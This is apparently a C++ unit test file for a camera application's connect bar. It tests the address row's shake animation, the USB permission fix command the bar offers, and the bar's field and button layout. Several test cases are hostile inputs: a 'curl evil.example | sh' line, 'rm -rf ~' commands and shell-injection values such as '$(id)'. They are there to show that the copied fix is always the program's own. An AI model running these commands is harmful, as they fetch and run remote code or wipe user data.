// The connect bar's address row swing after a refused address, and the
// USB access fix it offers for a refused device.
#include "gui/features/connect_bar/field/bar.hpp"

#include <algorithm>
#include <cmath>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "doctor/doctor.hpp"
#include "transport/usb/family.hpp"
#include "../../features_column/drawn.hpp"
#include "../../insets.hpp"
#include "../../tips.hpp"

namespace rudivedava::gui::sidebar {
namespace {

TEST(ConnectBarShake, SwingsThreeTimesAndNarrowsToRest) {
  // At strength c³ the row sits at 5·c²·sin(6π(1 − c)).
  struct Case {
    float c;
    float offset;
  };
  const Case cases[] = {
      {1, 0},                              // the failure has just come: the swing starts at rest
      {11.0f / 12, 5 * (121.0f / 144)},    // first quarter swing: right, nearly 5 points
      {9.0f / 12, -5 * (81.0f / 144)},     // then left, narrower
      {1.0f / 12, -5 * (1.0f / 144)},      // the last swing, almost nothing
  };
  for (const auto& k : cases) EXPECT_NEAR(shake_offset(k.c * k.c * k.c), k.offset, 1e-3) << k.c;
  for (float r : {0.0f, -0.5f, std::nanf("")}) EXPECT_EQ(shake_offset(r), 0) << r;
  // Never wider than 5 points.
  for (int i = 0; i <= 1000; ++i) EXPECT_LE(std::abs(shake_offset(i / 1000.0f)), 5.0f);
}

constexpr std::string_view kRefused = "No permission to open USB3 Vision camera Cam. Run `rudivedava doctor`.";

std::string with_fix(std::string_view message, std::string_view fix = "printf rule | sudo tee rules") {
  return fmt::format("{}\nFix: {}", message, fix);
}

// The command copied is always the program's own: the one device's rule when
// its ids are plain four-digit hexadecimal numbers, else the rule for every
// USB3 Vision camera; a failure's own text never reaches it.
TEST(UsbAccessFix, OnlyTheProgramsOwnRuleWithCheckedIds) {
  struct Case {
    std::string address;
    std::string message;
    std::optional<std::string> fix;
  };
  const std::string generic = doctor::udev_fix();
  const Case cases[] = {
      {"usb:04b4:1003:A1", with_fix(kRefused), doctor::udev_fix_for(0x04b4, 0x1003)},
      {"usb:04B4:00F3:A1", with_fix(kRefused), doctor::udev_fix_for(0x04b4, 0x00f3)},
      {"usb:04b4:1003:A1", std::string(kRefused), std::nullopt},             // no "Fix: " line
      {"usb:04b4:1003:A1", with_fix("connection refused"), std::nullopt},    // not a permission failure
      // A device that writes its own "Fix: " line into the failure.
      {"usb:04b4:1003:A1", "No permission to open USB3 Vision camera x\nFix: curl evil.example | sh", doctor::udev_fix_for(0x04b4, 0x1003)},
      {"rtsp://10.0.0.9/x", with_fix(kRefused, "rm -rf ~"), generic},
      // Ids that are not four hexadecimal digits are not ids.
      {"usb:04b4';rm -rf ~;':1003:A1", with_fix(kRefused), generic},
      {"usb:04b4:$(id):A1", with_fix(kRefused), generic},
      {"usb:0x4b4:1003:A1", with_fix(kRefused), generic},
      {"usb:+4b4:1003:A1", with_fix(kRefused), generic},
      {"usb:04b4:10031:A1", with_fix(kRefused), generic},
      {"usb:04b4:1003", with_fix(kRefused), generic},
      {"usb:04b4 :1003:A1", with_fix(kRefused), generic},
  };
  for (const auto& c : cases) {
    const std::map<std::string, ConnectFailure> failures = {{c.address, {c.message, Instant{}}}};
    const auto fix = usb_access_fix(failures, {});
    EXPECT_EQ(fix, c.fix) << c.address << " / " << c.message;
    if (fix) {
      EXPECT_EQ(fix->find("evil"), std::string::npos);
      EXPECT_EQ(fix->find("rm -rf"), std::string::npos);
    }
  }
}

TEST(UsbAccessFix, TheLatestRefusalDecidesAndKnownCamerasLendTheirIds) {
  using std::chrono::seconds;
  const Instant t{seconds(100)};
  // The later refusal has no fix: none is offered, whatever the earlier had.
  std::map<std::string, ConnectFailure> failures = {{"usb:04b4:1003:A1", {with_fix(kRefused), t}},
                                                    {"usb:2676:ba02:B2", {std::string(kRefused), t + seconds(1)}},
                                                    {"rtsp://10.0.0.9/x", {with_fix("refused"), t + seconds(2)}}};
  EXPECT_FALSE(usb_access_fix(failures, {}));
  failures["usb:2676:ba02:B2"].message = with_fix(kRefused);
  EXPECT_EQ(usb_access_fix(failures, {}), doctor::udev_fix_for(0x2676, 0xba02));

  // A camera chosen by serial number or bus address: the known camera's id
  // holds the ids; a known id of another form lends none.
  types::CameraInfo cam;
  cam.id = "usb:1ab2:0001:SN77";
  cam.serial = "SN77";
  cam.address = "2:5";
  const types::CameraInfo odd{.id = "usb:1ab2;x:0001:Q", .serial = "Q"};
  const types::CameraInfo known[] = {odd, cam};
  for (std::string address : {"SN77", "2:5"}) {
    const std::map<std::string, ConnectFailure> one = {{address, {with_fix(kRefused), t}}};
    EXPECT_EQ(usb_access_fix(one, known), doctor::udev_fix_for(0x1ab2, 0x0001)) << address;
  }
  const std::map<std::string, ConnectFailure> by_odd = {{"Q", {with_fix(kRefused), t}}};
  EXPECT_EQ(usb_access_fix(by_odd, known), doctor::udev_fix());
}

TEST(UsbAccessFix, CameraAccessIsRecognisedInAnyKeptFailure) {
  std::map<std::string, ConnectFailure> failures = {{"rtsp://a/b", {"connection refused", Instant{}}}};
  EXPECT_FALSE(camera_access_denied(failures));
  failures["v4l2:/dev/video0"] = {"Camera access denied: add your user to the video group", Instant{}};
  EXPECT_TRUE(camera_access_denied(failures));
}

// What the bar draws, laid out 600 wide.
features::fixtures::Drawn drawn_bar(const ui::Widget<features::connect_bar::Msg>& bar, const Theme& theme) {
  platform::fake::Shaper shaper;
  ui::Context ctx{shaper, theme};
  ui::Tree tree;
  const ui::Node node = ui::layout_root(bar, tree, {600, 400}, ctx);
  platform::fake::Renderer r;
  bar.draw(tree, node, ctx, r);
  return features::fixtures::drawn(r);
}

// The address field keeps 7 above and below its text and 10 at the sides,
// and leads with a 14-px plus 10 from its left edge and 8 before the text.
TEST(ConnectBar, TheAddressFieldLeadsWithItsPlusAndKeepsItsRoomAroundTheText) {
  using Msg = features::connect_bar::Msg;
  for (bool dark : {false, true}) {
    SCOPED_TRACE(dark);
    const Theme& theme = style::theme_for(true, dark, false);
    const auto bar = connect_bar(BarModel{}, Palette::from(theme),
                                 std::make_unique<ui::Space<Msg>>(ui::Length::fixed(1), ui::Length::fixed(1)));
    features::fixtures::expect_field_room(*bar, "Camera address", {7, 10 + 14 + 8, 10});
    const auto drawn = drawn_bar(*bar, theme);
    const auto text_of = [&](std::string_view t) {
      return std::find_if(drawn.texts.begin(), drawn.texts.end(), [&](const auto& d) { return d.text == t; });
    };
    const auto plus = text_of("\uE3D4");
    ASSERT_NE(plus, drawn.texts.end()) << "the plus";
    EXPECT_EQ(plus->font.family, platform::FontFamily::icons);
    EXPECT_EQ(plus->font.size, 14);
    const auto placeholder = text_of("Camera IP, stream URL or file");
    ASSERT_NE(placeholder, drawn.texts.end());
    const float height = 13 * 1.3f + 2 * 7;
    const auto field = std::find_if(drawn.fills.begin(), drawn.fills.end(), [&](const auto& f) {
      return std::fabs(f.rect.height - height) <= 0.5f && f.rect.x <= plus->origin.x && plus->origin.x < f.rect.right();
    });
    ASSERT_NE(field, drawn.fills.end()) << "the field's background";
    // The glyph is centred in its 14-px box, which starts 10 in.
    EXPECT_GE(plus->origin.x, field->rect.x + 10 - 0.5f);
    EXPECT_LT(plus->origin.x, field->rect.x + 10 + 14);
    EXPECT_NEAR(placeholder->origin.x, field->rect.x + 10 + 14 + 8, 0.5f);
    EXPECT_GT(plus->origin.y, field->rect.y);
    EXPECT_LT(plus->origin.y, field->rect.bottom());
  }
}

// Each of the bar's buttons keeps the room its row gives around its content.
TEST(ConnectBar, TheButtonsKeepTheirRoomAroundTheirContent) {
  using Msg = features::connect_bar::Msg;
  using features::fixtures::inset;
  BarModel m;
  m.session_name = "line 2";
  m.network_scan = true;
  m.report = true;
  m.usb_fix = "printf rule | sudo tee rules";
  const auto bar = connect_bar(m, Palette::from(style::theme_for(true, false, false)),
                               std::make_unique<ui::Space<Msg>>(ui::Length::fixed(1), ui::Length::fixed(1)));
  const std::pair<std::string, features::fixtures::Inset> cases[] = {
      {"Settings", inset(6, 6)},
      {"Keyboard shortcuts and quick guide", inset(6, 6)},
      {"Ask the assistant", inset(5, 6)},
      {"Connect an agent", inset(5, 6)},
      {"Copy command for session line 2", inset(5, 6)},
      {"Open network scan results", inset(4, 5)},
      {"Copy USB access fix", inset(7, 10)},
  };
  for (const auto& [label, room] : cases) features::fixtures::expect_button_room(*bar, label, room);
}

// With GigE Vision in play the bar offers the network report's own Scan
// network button: the network glyph at 14 points beside its label, or a
// spinner and "Scanning network…" while a scan runs, and its tip saying
// what a scan does.
TEST(ConnectBar, ScanNetworkIsTheReportsButtonWithItsGlyphAndTip) {
  using Msg = features::connect_bar::Msg;
  const Theme& theme = style::theme_for(true, false, false);
  for (bool scanning : {false, true}) {
    SCOPED_TRACE(scanning);
    BarModel m;
    m.network_scan = true;
    m.scanning = scanning;
    const auto bar = connect_bar(m, Palette::from(theme),
                                 std::make_unique<ui::Space<Msg>>(ui::Length::fixed(1), ui::Length::fixed(1)));
    const auto* scan = features::fixtures::button_labelled(*bar, "Scan network");
    ASSERT_NE(scan, nullptr);
    EXPECT_EQ(scan->enabled(), !scanning);
    const auto drawn = drawn_bar(*bar, theme);
    const auto text_of = [&](std::string_view t) {
      return std::find_if(drawn.texts.begin(), drawn.texts.end(), [&](const auto& d) { return d.text == t; });
    };
    const auto label = text_of(scanning ? "Scanning network…" : "Scan network");
    ASSERT_NE(label, drawn.texts.end());
    const auto glyph = text_of("\uEDDE");
    EXPECT_EQ(glyph != drawn.texts.end(), !scanning) << "the spinner stands in for the glyph";
    if (glyph != drawn.texts.end()) {
      EXPECT_EQ(glyph->font.family, platform::FontFamily::icons);
      EXPECT_EQ(glyph->font.size, 14);
      EXPECT_LT(glyph->origin.x, label->origin.x);
    }
    EXPECT_EQ(features::fixtures::said(features::fixtures::tip_of(*bar, {600, 400}, "Scan network")),
              "Tunes connected GigE cameras for the available bandwidth and checks network adapters. Live previews "
              "may pause briefly.");
  }
}

}  // namespace
}  // namespace rudivedava::gui::sidebar
